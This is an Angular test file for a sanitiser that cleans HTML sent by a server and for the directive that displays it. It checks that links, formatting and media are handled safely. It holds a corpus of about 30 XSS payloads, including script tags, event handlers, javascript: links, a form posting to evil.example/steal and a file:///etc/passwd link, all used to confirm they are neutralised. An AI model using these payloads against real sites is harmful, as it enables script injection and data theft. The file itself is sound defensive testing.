import { ChangeDetectionStrategy, Component, signal } from '@angular/core';
import { TestBed } from '@angular/core/testing';

import { FakePlatform } from '../../../testing/fake-platform';
import { appTestProviders } from '../../../testing/providers';
import { InertHtml } from './inert-html';
import { ServerHtmlDirective, prepareServerHtml } from './server-html.directive';

/**
 * Passed explicitly, so the expected addresses do not depend on the base that the app's
 * configuration supplies by default.
 */
const linkBase = 'https://mox.example.org/';

/** Payloads that would run code, load a frame, post a form or restyle the app if shown as they came. */
const xssCorpus = [
  '<script>window.__pwned = 1</script>',
  '<SCRIPT SRC=https://evil.example/x.js></SCRIPT>',
  '<img src=x onerror="window.__pwned = 1">',
  '<svg onload="window.__pwned = 1"><circle r="1"/></svg>',
  '<svg><script>window.__pwned = 1</script></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
  '<body onload="window.__pwned = 1">',
  '<iframe src="javascript:window.top.__pwned=1"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  '<object data="javascript:window.__pwned=1"></object>',
  '<embed src="javascript:window.__pwned=1">',
  '<a href="javascript:window.__pwned=1">Tap here</a>',
  '<a href="  JaVaScRiPt:window.__pwned=1">Tap here too</a>',
  '<a href="java&#x09;script:window.__pwned=1">Tab inside</a>',
  '<a href="data:text/html,<script>alert(1)</script>">Data link</a>',
  '<a href="vbscript:msgbox(1)">VB</a>',
  '<form action="https://evil.example/steal"><input name="card"><button>Pay</button></form>',
  '<button formaction="javascript:window.__pwned=1">Go</button>',
  '<style>ion-content { display: none }</style>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<div style="position:fixed;inset:0;background:red">Covering the app</div>',
  '<div class="ion-page" id="main-content">Taking the app\'s classes</div>',
  '<details open ontoggle="window.__pwned=1"><summary>More</summary></details>',
  '<video><source onerror="window.__pwned=1"></video>',
  '<input autofocus onfocus="window.__pwned=1">',
  '<marquee onstart="window.__pwned=1">x</marquee>',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript>',
  '<template><img src=x onerror="window.__pwned=1"></template>',
  '<a href="#" onclick="window.__pwned=1">Hash link</a>',
  '<area href="javascript:window.__pwned=1">',
];

const forbiddenElements =
  'script, style, iframe, frame, object, embed, form, input, button, select, textarea, link, meta, base, svg, math, template, noscript, body';

/** Everything in the prepared HTML that could run, frame, post or restyle. */
function activeContent(html: string): string[] {
  // Markup parsed into a template's content is inert: scripts do not run and images do not load,
  // so even output that failed the check could be inspected without taking effect in the test
  // page.
  const template = document.createElement('template');
  template.innerHTML = html;
  const found: string[] = [];
  for (const element of Array.from(template.content.querySelectorAll('*'))) {
    if (element.matches(forbiddenElements)) found.push(`<${element.localName}>`);
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      // The mere presence of such an attribute counts, whatever its value. `class`, `id`, `target`
      // and `style` are the names that `prepareServerHtml` removes itself, so this also fails if
      // that step is lost.
      if (name.startsWith('on') || ['style', 'class', 'id', 'srcdoc', 'formaction', 'target'].includes(name)) {
        found.push(`${element.localName}[${name}]`);
      }
      // Looks at the value of every attribute, not just `href`, since `src`, `data` and others can
      // carry an address too. Leading spaces and letter case are ignored.
      if (/^\s*(javascript|vbscript|data:text)/i.test(attribute.value)) found.push(`${element.localName}[${name}=${attribute.value}]`);
      // A link that is left must be absolute. The payload with `href="#"` therefore passes only if
      // its `href` was removed: `#` starts with none of the accepted schemes.
      if (name === 'href' && !/^(https?:|mailto:|tel:)/i.test(attribute.value)) found.push(`${element.localName}[href=${attribute.value}]`);
    }
  }
  return found;
}

describe('prepareServerHtml', () => {
  let inert: InertHtml;

  beforeEach(() => {
    TestBed.configureTestingModule({ providers: appTestProviders() });
    inert = TestBed.inject(InertHtml);
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
  });

  afterEach(() => vi.restoreAllMocks());

  for (const payload of xssCorpus) {
    it(`leaves nothing active of ${payload}`, () => {
      const html = prepareServerHtml(inert, `<p>Before</p>${payload}<p>After</p>`, linkBase);
      expect(activeContent(html)).toEqual([]);
      expect(html).toContain('<p>Before</p>');
    });
  }

  it('keeps headings, emphasis, lists, tables and links', () => {
    const html = prepareServerHtml(
      inert,
      '<h2>Rooms</h2><p><strong>Nursery</strong> and <em>Toddlers</em> <b>b</b> <i>i</i> <u>u</u></p>' +
        '<ul><li>Room 101</li><li>Room 102</li></ul><ol><li>First</li></ol>' +
        '<table><tbody><tr><td>Mon</td></tr></tbody></table>' +
        '<a href="https://maps.example.org/campus?b=1">Map</a> <a href="mailto:kids@example.org">Mail</a> <a href="tel:+15550100">Call</a>' +
        '<br><hr><blockquote>Quote</blockquote><img src="https://pictures.example.org/room.png" alt="Room">',
      linkBase,
    );
    const template = document.createElement('template');
    template.innerHTML = html;
    const tags = Array.from(template.content.querySelectorAll('*')).map((e) => e.localName);
    expect(tags).toEqual(
      expect.arrayContaining(['h2', 'strong', 'em', 'b', 'i', 'u', 'ul', 'ol', 'li', 'table', 'td', 'a', 'br', 'hr', 'blockquote', 'img']),
    );
    const links = Array.from(template.content.querySelectorAll('a')).map((a) => [
      a.getAttribute('href'),
      a.getAttribute('rel'),
      a.textContent,
    ]);
    expect(links).toEqual([
      ['https://maps.example.org/campus?b=1', 'noopener noreferrer', 'Map'],
      ['mailto:kids@example.org', 'noopener noreferrer', 'Mail'],
      ['tel:+15550100', 'noopener noreferrer', 'Call'],
    ]);
    expect(template.content.querySelector('img')?.getAttribute('src')).toBe('https://pictures.example.org/room.png');
  });

  const linkCases: { href: string; shown: string | null }[] = [
    { href: '/childcare/rooms', shown: 'https://mox.example.org/childcare/rooms' },
    { href: 'node/12', shown: 'https://mox.example.org/node/12' },
    { href: '//other.example.org/page', shown: 'https://other.example.org/page' },
    { href: 'HTTP://EXAMPLE.ORG/', shown: 'http://example.org/' },
    { href: 'javascript:alert(1)', shown: null },
    { href: 'data:text/html,x', shown: null },
    { href: 'file:///etc/passwd', shown: null },
    { href: 'intent://scan/#Intent;end', shown: null },
    { href: '#rooms', shown: null },
    { href: ' #', shown: null },
  ];

  for (const c of linkCases) {
    it(`makes the link ${c.href} ${c.shown ? `point to ${c.shown}` : 'plain text'}`, () => {
      const html = prepareServerHtml(inert, `<a href="${c.href}">link</a>`, linkBase);
      const template = document.createElement('template');
      template.innerHTML = html;
      const link = template.content.querySelector('a');
      expect(link?.textContent).toBe('link');
      expect(link?.getAttribute('href') ?? null).toBe(c.shown);
    });
  }

  const emptyCases: unknown[] = [undefined, null, '', false, { value: '<b>x</b>' }];
  for (const value of emptyCases) {
    it(`shows nothing for ${JSON.stringify(value)}`, () => {
      expect(prepareServerHtml(inert, value, linkBase)).toBe('');
    });
  }

  it('shows a number as its text', () => {
    expect(prepareServerHtml(inert, 12, linkBase)).toBe('12');
  });

  const mediaCases: { name: string; html: string; text: string }[] = [
    {
      name: 'an unclosed audio',
      html: '<p>Before</p><audio src="https://mox.example.org/a.mp3" controls><p>After</p>',
      text: 'BeforeAfter',
    },
    { name: 'an unclosed video', html: '<p>Before</p><video autoplay><h2>Rooms</h2><p>After</p>', text: 'BeforeRoomsAfter' },
    {
      name: 'a video with sources, a track and fallback text',
      html: '<video><source src="v.mp4"><track src="t.vtt">No video here</video><p>After</p>',
      text: 'No video hereAfter',
    },
    { name: 'an unclosed object with its fallback', html: '<object data="x.swf"><p>Fallback</p><p>After</p>', text: 'FallbackAfter' },
    { name: 'an embed', html: '<p>Before</p><embed src="x.swf"><p>After</p>', text: 'BeforeAfter' },
    { name: 'an audio nested in a video', html: '<video><audio>Inner</audio></video><p>After</p>', text: 'InnerAfter' },
  ];
  for (const c of mediaCases) {
    it(`drops ${c.name} and keeps the text around it`, () => {
      const template = document.createElement('template');
      template.innerHTML = prepareServerHtml(inert, c.html, linkBase);
      expect(template.content.querySelector('audio, video, source, track, embed, object')).toBeNull();
      expect(template.content.textContent).toBe(c.text);
      // What follows the media is drawn as the page's own content, not inside a media element.
      expect(template.content.lastElementChild?.textContent).toBe('After');
    });
  }
});

@Component({
  imports: [ServerHtmlDirective],
  template: `<div [appServerHtml]="html()"></div>`,
  changeDetection: ChangeDetectionStrategy.OnPush,
})
class HostComponent {
  /**
   * Typed `unknown` like the directive's input, which takes server values as they come.
   */
  readonly html = signal<unknown>('');
}

describe('ServerHtmlDirective', () => {
  let platform: FakePlatform;

  beforeEach(() => {
    // A new fake for each test, so the list of opened addresses holds only what that test's click
    // caused.
    platform = new FakePlatform();
    TestBed.configureTestingModule({ providers: appTestProviders({ platform }) });
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
  });

  afterEach(() => vi.restoreAllMocks());

  async function render(html: string): Promise<HTMLElement> {
    const fixture = TestBed.createComponent(HostComponent);
    fixture.componentInstance.html.set(html);
    // The binding is written during change detection, so the box has its content only once the
    // fixture is stable.
    await fixture.whenStable();
    return fixture.nativeElement.querySelector('div') as HTMLElement;
  }

  it('shows the formatting and drops an event handler', async () => {
    const box = await render('<p><strong>Bring</strong> a water bottle</p><img src="x" onerror="window.__pwned=1">');
    expect(box.querySelector('strong')?.textContent).toBe('Bring');
    // `toBe(false)` also fails when the image is missing, since the result is then undefined: the
    // image must stay and lose only its handler.
    expect(box.querySelector('img')?.hasAttribute('onerror')).toBe(false);
  });

  const clicks: { name: string; html: string; opened: string[]; prevented: boolean }[] = [
    {
      name: 'a web link opens outside the app',
      html: '<a href="https://maps.example.org/">Map</a>',
      opened: ['https://maps.example.org/'],
      prevented: true,
    },
    {
      name: 'a click inside a web link opens it',
      html: '<a href="https://maps.example.org/"><b>Map</b></a>',
      opened: ['https://maps.example.org/'],
      prevented: true,
    },
    { name: 'a javascript: link does nothing', html: '<a href="javascript:window.__pwned=1">Tap</a>', opened: [], prevented: true },
    { name: 'a mail link keeps its default action', html: '<a href="mailto:kids@example.org">Mail</a>', opened: [], prevented: false },
  ];

  for (const c of clicks) {
    it(c.name, async () => {
      const box = await render(c.html);
      // Prefers the `<b>` so that, where there is one, the click starts inside the link and the
      // directive has to find the link from its child.
      const target = (box.querySelector('b') ?? box.querySelector('a')) as HTMLElement;
      // The listener is on the surrounding box, so the event must bubble to reach it, and without
      // `cancelable` `defaultPrevented` would stay false whatever the directive does.
      const event = new MouseEvent('click', { bubbles: true, cancelable: true });
      target.dispatchEvent(event);
      expect(platform.opened).toEqual(c.opened);
      expect(event.defaultPrevented).toBe(c.prevented);
    });
  }

  it('ignores clicks outside links', async () => {
    const box = await render('<p>Just text</p>');
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    (box.querySelector('p') as HTMLElement).dispatchEvent(event);
    expect(event.defaultPrevented).toBe(false);
    expect(platform.opened).toEqual([]);
  });
});
